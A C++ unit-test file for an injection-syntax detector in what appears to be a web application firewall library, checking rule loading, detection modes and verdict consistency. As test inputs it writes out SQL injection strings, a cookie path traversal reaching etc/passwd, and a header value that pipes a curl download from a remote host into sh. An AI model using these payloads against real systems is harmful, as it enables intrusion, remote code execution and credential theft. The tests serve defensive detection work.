// The injection-syntax detection binding "vexadet": its load from the
// HEUR_DETECT records (one table of record sets and what the handle ends
// up with), the mode table on a handle whose token module finds the stamp
// 1:union:select (the stamp item that modes 2 and 3 confirm), and requests
// through the whole library with a pack that maps every libvexa context to
// its attack type: the verdicts, split invariance of a form body, and a
// traversal found in a cookie after percent decoding.

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <random>
#include <string>
#include <vector>

#include "log_capture.h"
#include "road_request.h"
#include "main/parsers/parsers_common.h"
#include "main/quiven_attacks.h"
#include "main/quiven_flow_int.h"
#include "main/quiven_handle.h"
#include "quiven_marsh.h"
#include "ts_fixture.h"
#include "ts_writer.h"
#include "vexadet/quiven_ld.h"
#include "vexa_corpus.h"

namespace {

using namespace tsw;

auto *const g_lib_start = &quiven_lib_default_mem;

// The context types of libvexa's detectors with their attack types, as in
// the sample pack: bash's "word" (a bare command name, such as a key
// named "id") is left out, so it is switched off.
const char kFullPack[] =
    "HEUR_DETECT sqli data 2\nHEUR_DETECT sqli str 2\nHEUR_DETECT sqli rce 2\n"
    "HEUR_DETECT sqli data_num 2\nHEUR_DETECT sqli str_num 2\nHEUR_DETECT sqli rce_num 2\n"
    "HEUR_DETECT bash rce 3\nHEUR_DETECT pt inj 5\n";

// The token module's stamp 40 (type sqli) over the tokens union and select.
const char kStamp[] = "HEUR_TOKEN 5 (union)\nHEUR_TOKEN 6 (select)\nHEUR_STAMP 40 0 2 1:5:6\n";

struct Outcome {
    int rc = QUIVEN_RC_OK;      // the worst run result
    uint64_t attacks = 0;       // aggregated attack mask
    uint64_t exp_attacks = 0;   // and its experimental one
    std::string points;         // the attack list string
    std::vector<uint32_t> dpairs;  // detection-pair items of every entry's groups
    bool confirmed = false;     // some entry has the confirmed-detection mark
    std::string stream;         // the request stream's bytes
};

int collect(quiven_entry *e, void *user, quiven_entry_kind_item *, uint32_t)
{
    auto *o = static_cast<Outcome *>(user);
    if (e->marks & QUIVEN_EM_DPAIR)
        o->confirmed = true;
    for (const quiven_vec *v : {&e->attacks, &e->exp_attacks}) {
        auto *const *groups = static_cast<quiven_gattack *const *>(v->items);
        for (uint64_t i = 0; i < v->length; i++) {
            const quiven_vec &row = groups[i]->rows[QUIVEN_GA_DPAIR];
            for (uint64_t j = 0; j < row.length; j++)
                o->dpairs.push_back(static_cast<uint32_t>(static_cast<quiven_gattack_item *>(row.items)[j].id));
        }
    }
    return QUIVEN_RC_OK;
}

// The points of an attack list string in order, whatever the order in
// which the entries were made.
std::vector<std::string> sorted_points(const std::string &list)
{
    std::vector<std::string> out;
    size_t at = 0;
    while (at <= list.size() && !list.empty()) {
        size_t bar = list.find('|', at);
        out.push_back(list.substr(at, bar == std::string::npos ? std::string::npos : bar - at));
        if (bar == std::string::npos)
            break;
        at = bar + 1;
    }
    std::sort(out.begin(), out.end());
    return out;
}

class Ld : public ::testing::Test {
protected:
    void SetUp() override { ASSERT_NE(g_lib_start(), nullptr); }
    void TearDown() override
    {
        if (handle_ != nullptr) {
            EXPECT_EQ(quiven_handle_mem_allocated(handle_), before_) << "a flow left memory charged";
            quiven_handle_unref(handle_, le_.env.log);
        }
    }

    // A handle over a general rule database holding `db` and, unless
    // `lom` is empty, a custom ruleset; null when the load fails.
    quiven_handle *load(const std::string &db, const std::string &lom_file = "")
    {
        const std::string dbp = dir_.write("q.db", with_header(1, 2, 31, db));
        std::string files = "files = { db = \"" + dbp + "\"";
        if (!lom_file.empty())
            files += "; lom = \"" + dir_.write("rules.lom", lom_file) + "\"";
        ConfPtr c = conf_of("modules_mask = [\"all\"];\n" + files + "; };");
        return quiven_handle_alloc(c.get(), 0, le_.env.log);
    }
    void open(const std::string &db, uint32_t mode = QUIVEN_LD_MODE_STREAM)
    {
        Ruleset rs;
        rs.format = 69;
        rs.root = obj({{"LOM", lom7()}});
        handle_ = load(db, rs.file());
        ASSERT_NE(handle_, nullptr) << quiven_get_last_error_message();
        quiven_handle_ld_mode_set(handle_, mode, le_.env.log);
        before_ = quiven_handle_mem_allocated(handle_);
    }

    // One request: the query, headers, and a form body in pieces of
    // `piece` bytes (the whole body when 0).
    Outcome request(const std::string &query, const std::vector<std::pair<std::string, std::string>> &headers,
                    const std::string &body = "", size_t piece = 0,
                    const std::string &content_type = "application/x-www-form-urlencoded")
    {
        Outcome o;
        quiven_flow *flow = quiven_flow_alloc(handle_, 0, le_.env.log);
        EXPECT_NE(flow, nullptr);
        RoadRequest r{query, headers, body, piece};
        r.content_type = content_type;
        quiven_http_req *req = road_feed(flow, r, [&](int rc) {
            EXPECT_NE(rc, QUIVEN_RC_FAIL) << quiven_get_last_error_message();
            if (rc == QUIVEN_RC_ATTACK || rc == QUIVEN_RC_FAIL)
                o.rc = rc;
        });
        EXPECT_NE(req, nullptr);
        o.attacks = quiven_http_req_aggr_attacks_get(req);
        o.exp_attacks = quiven_http_req_aggr_exp_attacks_get(req);
        quiven_str points{};
        if (quiven_get_attack_list_string(flow, &points, nullptr, 4096) == QUIVEN_RC_OK) {
            o.points.assign(points.data, points.len);
            free(points.data);
        }
        quiven_entry_visitor v{};
        v.entry_cb = collect;
        v.flags = QUIVEN_VISIT_ENTER;
        EXPECT_EQ(quiven_entry_traverse(quiven_http_req_entry(req), &v, &o, &flow->env), QUIVEN_RC_OK);
        if (steady_times_) {
            flow->cpu_total = {};
            req->start = 0;
        }
        EXPECT_TRUE(request_stream(req, &o.stream)) << "the request stream writes the detections";
        quiven_flow_free(flow);
        return o;
    }

    LoggedEnv le_;
    ScratchDir dir_{"ld_test"};
    quiven_handle *handle_ = nullptr;
    uint64_t before_ = 0;
    void expect_same_road(const std::vector<std::string> &values, void (*shortcut)(quiven_handle *, bool));

    bool steady_times_ = false;  // the stream's start time and CPU time written as 0
};

const uint64_t kSqli = UINT64_C(1) << QUIVEN_ATTACK_SQLI;
const uint64_t kRce = UINT64_C(1) << QUIVEN_ATTACK_RCE;
const uint64_t kPtrav = UINT64_C(1) << QUIVEN_ATTACK_PTRAV;

// ---- loading ------------------------------------------------------------------------------

TEST_F(Ld, RecordsBuildTheDescriptorOrFailTheLoad)
{
    struct Case {
        const char *name;
        std::string db;
        bool loads;
        int32_t error;       // last error when the load fails
        uint32_t detectors;  // when it loads
        uint64_t mask;
    } cases[] = {
        {"no records", "HEUR_TOKEN 5 (union)\n", true, 0, 0, 0},
        {"one detector", "HEUR_DETECT pt inj 5\n", true, 0, 1, kPtrav},
        {"the full pack", kFullPack, true, 0, 3, kSqli | kRce | kPtrav},
        {"a later record replaces the type, both bits stay",
         "HEUR_DETECT sqli data 2\nHEUR_DETECT sqli data 9\n", true, 0, 1, kSqli | (UINT64_C(1) << 9)},
        {"types wrap at 64", "HEUR_DETECT bash rce 67\n", true, 0, 1, UINT64_C(1) << 3},
        {"two fields", "HEUR_DETECT sqli data\n", false, QUIVEN_ERR_VEXA_MAPPING, 0, 0},
        {"no number", "HEUR_DETECT sqli data sqli\n", false, QUIVEN_ERR_VEXA_MAPPING, 0, 0},
        {"an unknown detector", "HEUR_DETECT xss html 1\n", false, QUIVEN_ERR_VEXA_TYPES, 0, 0},
        {"an unknown context", "HEUR_DETECT pt inj 5\nHEUR_DETECT pt outj 5\n", false,
         QUIVEN_ERR_VEXA_TYPES, 0, 0},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        quiven_set_last_error(0);
        quiven_handle *h = load(c.db);
        ASSERT_EQ(h != nullptr, c.loads) << quiven_get_last_error_message();
        if (h == nullptr) {
            EXPECT_EQ(quiven_get_last_error(), c.error);
            continue;
        }
        EXPECT_EQ(quiven_ld_desc_count(h), c.detectors);
        EXPECT_EQ(quiven_handle_ld_enabled(h), c.detectors > 0);
        EXPECT_EQ(quiven_ld_attack_mask(h), c.mask);
        quiven_handle_unref(h, le_.env.log);
    }
    // The later record's type is the one kept.
    quiven_handle *h = load("HEUR_DETECT sqli data 2\nHEUR_DETECT sqli data 9\n");
    ASSERT_NE(h, nullptr);
    const quiven_detect_desc *d = quiven_ld_desc_get(h);
    ASSERT_NE(d, nullptr);
    const quiven_detect_ctx_desc *cd = quiven_ld_ctx_desc(d, 0, 0);
    ASSERT_NE(cd, nullptr);
    EXPECT_EQ(cd->attack_type, 9u);
    EXPECT_EQ(cd->flags & 1u, 1u);
    EXPECT_EQ(quiven_ld_ctx_desc(d, 0, 1)->flags & 1u, 0u) << "str is not mapped";
    quiven_handle_unref(h, le_.env.log);
}

// ---- through the library ---------------------------------------------------------------------

TEST_F(Ld, QueryInjectionIsBlockedOnItsArgument)
{
    open(kFullPack);
    Outcome o = request("id=1%27%20union%20select%201,2--%20-", {});
    EXPECT_EQ(o.rc, QUIVEN_RC_ATTACK);
    EXPECT_NE(o.attacks & kSqli, 0u);
    EXPECT_NE(o.points.find("'id'"), std::string::npos) << o.points;
    EXPECT_FALSE(o.dpairs.empty());
}

TEST_F(Ld, CleanRequestsPass)
{
    open(kFullPack);
    for (const char *q : {"q=running+shoes&page=2", "name=O%27Brien", "path=docs/select-a-plan.html",
                          "note=leave+at+the+door"}) {
        SCOPED_TRACE(q);
        Outcome o = request(q, {{"Cookie", "session=abc123; theme=dark"}});
        // Points the rule set does not describe are no block candidates.
        EXPECT_EQ(o.rc, QUIVEN_RC_OK);
        EXPECT_EQ(o.attacks, 0u) << o.points;
        EXPECT_TRUE(o.dpairs.empty());
    }
}

TEST_F(Ld, FormBodyCutAtEverySizeGivesTheSameVerdict)
{
    open(kFullPack);
    const std::string body = "a=b&id=1%27%20union%20select%201,2--%20-&c=d";
    const Outcome whole = request("", {}, body);
    EXPECT_EQ(whole.rc, QUIVEN_RC_ATTACK);
    EXPECT_NE(whole.attacks & kSqli, 0u);
    for (size_t piece = 1; piece < body.size(); piece++) {
        Outcome o = request("", {}, body, piece);
        EXPECT_EQ(o.rc, whole.rc) << "pieces of " << piece;
        EXPECT_EQ(o.attacks, whole.attacks) << "pieces of " << piece;
        EXPECT_EQ(sorted_points(o.points), sorted_points(whole.points)) << "pieces of " << piece;
    }
}

TEST_F(Ld, CookieTraversalIsFoundAfterDecoding)
{
    open(kFullPack);
    Outcome o = request("", {{"Cookie", "theme=dark; file=..%2f..%2f..%2f..%2fetc%2fpasswd"}});
    EXPECT_EQ(o.rc, QUIVEN_RC_ATTACK);
    EXPECT_NE(o.attacks & kPtrav, 0u) << o.points;
}

TEST_F(Ld, HeaderShellInjectionIsFound)
{
    open(kFullPack);
    Outcome o = request("", {{"X-Forwarded-For", "203.0.113.7; curl http://203.0.113.9/x.sh | sh"}});
    EXPECT_NE(o.attacks & kRce, 0u) << o.points;
    EXPECT_NE(o.points.find("X-FORWARDED-FOR"), std::string::npos) << o.points;
}

// ---- the mode table ------------------------------------------------------------------------

// Mode 0 feeds nothing; 1 streams every entry; 2 and 3 feed only entries
// with an unconfirmed stamp attack (the token module's stamp 40 on
// "1 union select"), 3 adding no attack items.  An injection without the
// stamp ("1' or '1'='1") is found in 1 only.
TEST_F(Ld, ModesDecideWhatIsFedAndWhatItGives)
{
    struct Case {
        uint32_t mode;
        const char *query;
        bool dpairs;     // detection-pair items recorded
        bool confirmed;  // confirmed-detection mark on some entry
        bool attack;     // sqli in the request's attacks
    } cases[] = {
        {QUIVEN_LD_MODE_OFF, "id=1%27+or+%271%27=%271", false, false, false},
        {QUIVEN_LD_MODE_STREAM, "id=1%27+or+%271%27=%271", true, true, true},
        {7, "id=1%27+or+%271%27=%271", true, true, true},
        {QUIVEN_LD_MODE_CONFIRM_ATTACKS, "id=1%27+or+%271%27=%271", false, false, false},
        {QUIVEN_LD_MODE_CONFIRM_ONLY, "id=1%27+or+%271%27=%271", false, false, false},
        {QUIVEN_LD_MODE_OFF, "id=1+union+select+1,2--+-", false, false, true},
        {QUIVEN_LD_MODE_CONFIRM_ATTACKS, "id=1+union+select+1,2--+-", true, true, true},
        {QUIVEN_LD_MODE_CONFIRM_ONLY, "id=1+union+select+1,2--+-", false, true, true},
        // The stamp without an injection libvexa confirms: counted as
        // blocked in modes 2 and 3.
        {QUIVEN_LD_MODE_CONFIRM_ATTACKS, "q=1+union+select", false, false, false},
        {QUIVEN_LD_MODE_CONFIRM_ONLY, "q=1+union+select", false, false, false},
        {QUIVEN_LD_MODE_STREAM, "q=1+union+select", false, false, true},
    };
    open(std::string(kFullPack) + kStamp);
    for (const Case &c : cases) {
        SCOPED_TRACE(std::string("mode ") + std::to_string(c.mode) + " " + c.query);
        quiven_handle_ld_mode_set(handle_, c.mode, le_.env.log);
        Outcome o = request(c.query, {});
        EXPECT_EQ(!o.dpairs.empty(), c.dpairs);
        EXPECT_EQ(o.confirmed, c.confirmed);
        EXPECT_EQ((o.attacks & kSqli) != 0, c.attack) << o.points;
    }
}

// A detection the rule node lists in VEXADET_DISABLED_CONTEXTS is blocked
// on the entries of that node (the query's values here) and on no other
// (the decoded URI keeps its attack).
TEST_F(Ld, RuleNodeContextsBlockTheirDetections)
{
    Val contexts = obj({{"sqli", arr({key("data"), key("str"), key("rce"), key("data_num"),
                                      key("str_num"), key("rce_num")})}});
    Val lom = lom7_with({{"GETS", obj({{"VALUE_DEF", obj({{"VEXADET_DISABLED_CONTEXTS", contexts}})}})}});
    Ruleset rs;
    rs.format = 69;
    rs.root = obj({{"LOM", lom}});
    handle_ = load(kFullPack, rs.file());
    ASSERT_NE(handle_, nullptr) << quiven_get_last_error_message();
    before_ = quiven_handle_mem_allocated(handle_);
    const std::string q = "id=1%27%20union%20select%201,2--%20-";
    // Looked at entry by entry while the flow lives.
    quiven_flow *flow = quiven_flow_alloc(handle_, 0, le_.env.log);
    RoadRequest r;
    r.query = q;
    quiven_http_req *req = road_feed(flow, r, [](int rc) { EXPECT_NE(rc, QUIVEN_RC_FAIL); });
    ASSERT_NE(req, nullptr);
    struct Seen {
        int blocked_values = 0, open_uris = 0;
    } seen;
    quiven_entry_visitor v{};
    v.flags = QUIVEN_VISIT_ENTER;
    v.entry_cb = [](quiven_entry *e, void *user, quiven_entry_kind_item *, uint32_t) -> int {
        auto *s = static_cast<Seen *>(user);
        const quiven_ld_entry_ctx *c = quiven_ld_entry_ctx_of(e);
        if (c == nullptr || c->detected[0] == 0)
            return QUIVEN_RC_OK;
        std::string t;
        for (const quiven_buf_chunk *k = e->data.first; k != nullptr; k = k->next)
            t.append(k->data, k->len);
        if (t.rfind("1'", 0) == 0 && quiven_ld_dpair_isset(e, 0, static_cast<uint32_t>(__builtin_ctz(c->detected[0]))))
            s->blocked_values++;
        if (t.rfind("/?", 0) == 0 && quiven_gattack_entry_unblocked_mask(e, false) != 0)
            s->open_uris++;
        return QUIVEN_RC_OK;
    };
    EXPECT_EQ(quiven_entry_traverse(quiven_http_req_entry(req), &v, &seen, &flow->env), QUIVEN_RC_OK);
    EXPECT_EQ(seen.blocked_values, 1);
    EXPECT_EQ(seen.open_uris, 1);
    quiven_flow_free(flow);
}

// Contexts the custom ruleset marks experimental report to the
// experimental lists and leave the confirmed-detection mark unset.
TEST_F(Ld, ExperimentalContextsReportApart)
{
    Val contexts = obj({{"sqli", arr({key("data"), key("str"), key("rce"), key("data_num"),
                                      key("str_num"), key("rce_num")})}});
    Ruleset rs;
    rs.format = 69;
    rs.root = obj({{"LOM", lom7()}, {"EXPERIMENTAL_DETECT", obj({{"VEXADET_EXPERIMENTAL_CONTEXTS", contexts}})}});
    handle_ = load(kFullPack, rs.file());
    ASSERT_NE(handle_, nullptr) << quiven_get_last_error_message();
    before_ = quiven_handle_mem_allocated(handle_);
    Outcome o = request("item=1%27%20union%20select%201,2--%20-", {});
    EXPECT_EQ(o.attacks & kSqli, 0u) << o.points;
    EXPECT_NE(o.exp_attacks & kSqli, 0u);
    EXPECT_FALSE(o.dpairs.empty());
    EXPECT_FALSE(o.confirmed);
}

// ---- answers kept by a flow ---------------------------------------------------------------

// The payloads of libvexa's corpus (attacks, let-through payloads and
// benign values of every detector).
std::vector<std::string> corpus_payloads()
{
    std::vector<std::string> bad, out;
    for (const vexa_corpus::Entry &e : vexa_corpus::read(VEXA_CORPUS_DIR, &bad))
        out.push_back(e.payload);
    EXPECT_TRUE(bad.empty()) << "malformed corpus lines, the first " << (bad.empty() ? "" : bad.front());
    return out;
}

std::string percent_encoded(const std::string &v)
{
    static const char hex[] = "0123456789ABCDEF";
    std::string out;
    for (unsigned char c : v) {
        if (std::isalnum(c) || c == '-' || c == '_' || c == '.') {
            out += static_cast<char>(c);
        } else {
            out += '%';
            out += hex[c >> 4];
            out += hex[c & 15];
        }
    }
    return out;
}

// The values of the road's differential tests: the corpus, random values
// over an alphabet of SQL, shell and path metacharacters and words, plain
// words, and values at the edges of the quiet scans (command names alone
// and behind paths, reserved words alone, dots in a row in every spelling,
// SQL keywords behind numbers and quotes).
std::vector<std::string> road_values()
{
    std::vector<std::string> values = corpus_payloads();
    EXPECT_GT(values.size(), 500u);
    std::mt19937 rng(20261217);
    const std::string alphabet = "ab1 '\"-;|&()=/.*#<>$`{}\\_,%+union select or etc passwd";
    for (int i = 0; i < 300; i++) {
        std::string v;
        for (size_t n = rng() % 24; n > 0; n--)
            v += alphabet[rng() % alphabet.size()];
        values.push_back(v);
    }
    for (const char *w : {"", "1", "42", "id", "ls", "name", "John Smith", "leave it at the door 12", "k123",
                          "/bin/ls", "/usr/bin/wget", "x/bin/id", "time", "if", "-p", "a..b", "../etc/passwd",
                          ".\xC0\xAE/etc/passwd", "\xC0\xAE./boot.ini", "a.b/c.d", "2024-01-02", "a@b.c",
                          "1or 1=1", "0xaor 1=1", "1.eor 1=1", "\\eor 1=1", "a&&b=1", "O'Brien", "x'1or 1=1",
                          "exec xp_cmdshell", "Tom and Jerry", "/usr/local/bin", "cat food", "  id", "x ls",
                          "time ls", "value 71271", "a in b"})
        values.emplace_back(w);
    return values;
}

// The same requests with a shortcut of the road off and on: every verdict,
// attack record and request stream byte is the same, in the streaming mode
// and in the confirmation modes (with a stamp to confirm).  Each value is
// used as a query value and name, a form value (twice) and name, and a
// cookie value, four values a request, on the handle of the full pack
// with a stamp.
void Ld::expect_same_road(const std::vector<std::string> &values, void (*shortcut)(quiven_handle *, bool))
{
    steady_times_ = true;
    size_t attacked = 0;
    for (uint32_t mode : {QUIVEN_LD_MODE_STREAM, QUIVEN_LD_MODE_CONFIRM_ATTACKS, QUIVEN_LD_MODE_CONFIRM_ONLY}) {
        quiven_handle_ld_mode_set(handle_, mode, le_.env.log);
        for (size_t at = 0; at < values.size(); at += 4) {
            std::string query, body, cookie;
            for (size_t j = at; j < values.size() && j < at + 4; j++) {
                const std::string v = percent_encoded(values[j]);
                query += "a" + std::to_string(j) + "=" + v + "&" + v + "=1&";
                body += "b=" + v + "&" + v + "=" + v + "&";
                cookie += "c" + std::to_string(j) + "=" + v + "; ";
            }
            SCOPED_TRACE("mode " + std::to_string(mode) + " query " + query);
            const std::vector<std::pair<std::string, std::string>> headers = {{"Cookie", cookie}};
            shortcut(handle_, false);
            const Outcome plain = request(query, headers, body);
            shortcut(handle_, true);
            const Outcome kept = request(query, headers, body);
            EXPECT_EQ(kept.rc, plain.rc);
            EXPECT_EQ(kept.attacks, plain.attacks);
            EXPECT_EQ(kept.exp_attacks, plain.exp_attacks);
            EXPECT_EQ(kept.points, plain.points);
            EXPECT_EQ(kept.dpairs, plain.dpairs);
            EXPECT_EQ(kept.confirmed, plain.confirmed);
            EXPECT_TRUE(without_times(kept.stream) == without_times(plain.stream)) << "the request streams differ";
            attacked += plain.dpairs.empty() ? 0 : 1;
        }
    }
    EXPECT_GT(attacked, 100u) << "the values hold attacks libvexa finds";
}

// A JSON string as a document holds it.
std::string json_quoted(const std::string &v)
{
    std::string q = "\"";
    for (unsigned char c : v) {
        if (c == '"' || c == '\\')
            q += '\\';
        if (c < 0x20) {
            char esc[8];
            std::snprintf(esc, sizeof esc, "\\u%04x", c);
            q += esc;
        } else {
            q += static_cast<char>(c);
        }
    }
    return q + "\"";
}

// The keys and values of a JSON body read in pieces refer to the body's
// bytes once the run has marked them instead of copying them: every
// verdict, attack record and request stream byte is as with the copies,
// over the road's values, as values and as keys, in pieces of several
// sizes.
TEST_F(Ld, MarkedBodyBytesReferredToAnswerAsCopies)
{
    const std::vector<std::string> values = road_values();
    open(kFullPack);
    steady_times_ = true;
    size_t attacked = 0;
    for (size_t at = 0; at < values.size(); at += 4) {
        std::string body = "{\"items\":[";
        for (size_t j = at; j < values.size() && j < at + 4; j++) {
            const std::string v = json_quoted(values[j]);
            body += std::string(j == at ? "" : ",") + "{\"k" + std::to_string(j) + "\":" + v + "," + v +
                    ":[" + std::to_string(j) + "," + v + "]}";
        }
        body += "]}";
        SCOPED_TRACE(body);
        for (size_t piece : {size_t{1}, size_t{7}, size_t{64}}) {
            SCOPED_TRACE(piece);
            quiven_parser_borrow_marked_set(false);
            const Outcome copied = request("", {}, body, piece, "application/json");
            quiven_parser_borrow_marked_set(true);
            const Outcome borrowed = request("", {}, body, piece, "application/json");
            EXPECT_EQ(copied.rc, borrowed.rc);
            EXPECT_EQ(copied.attacks, borrowed.attacks);
            EXPECT_EQ(copied.exp_attacks, borrowed.exp_attacks);
            EXPECT_EQ(copied.points, borrowed.points);
            EXPECT_EQ(copied.dpairs, borrowed.dpairs);
            EXPECT_TRUE(without_times(copied.stream) == without_times(borrowed.stream))
                << "the request streams differ";
            attacked += borrowed.dpairs.empty() ? 0 : 1;
        }
    }
    EXPECT_GT(attacked, 50u) << "the values hold attacks libvexa finds";
}

// A flow that meets bytes it has examined before takes the answers it
// kept for them (the quiet scans off, so that every value is fed).
TEST_F(Ld, KeptAnswersChangeNoVerdict)
{
    open(std::string(kFullPack) + kStamp);
    quiven_ld_prefilter_set(handle_, false);
    expect_same_road(road_values(), quiven_ld_memo_set);
}

// A whole value that libvexa proves quiet to a detector is not fed to it
// (the kept answers off, so that every value meets the scans).
TEST_F(Ld, QuietValuesChangeNoVerdict)
{
    open(std::string(kFullPack) + kStamp);
    quiven_ld_memo_set(handle_, false);
    expect_same_road(road_values(), quiven_ld_prefilter_set);
}

TEST_F(Ld, DpairIsFalseOnEntriesNeverFed)
{
    open(kFullPack);
    quiven_flow *flow = quiven_flow_alloc(handle_, 0, le_.env.log);
    ASSERT_NE(flow, nullptr);
    quiven_entry *e = quiven_entry_alloc(flow);
    ASSERT_NE(e, nullptr);
    EXPECT_FALSE(quiven_ld_dpair_isset(e, 0, 0));
    EXPECT_FALSE(quiven_ld_dpair_isset(nullptr, 0, 0));
    quiven_entry_free(flow, e);
    quiven_flow_free(flow);
}

}  // namespace
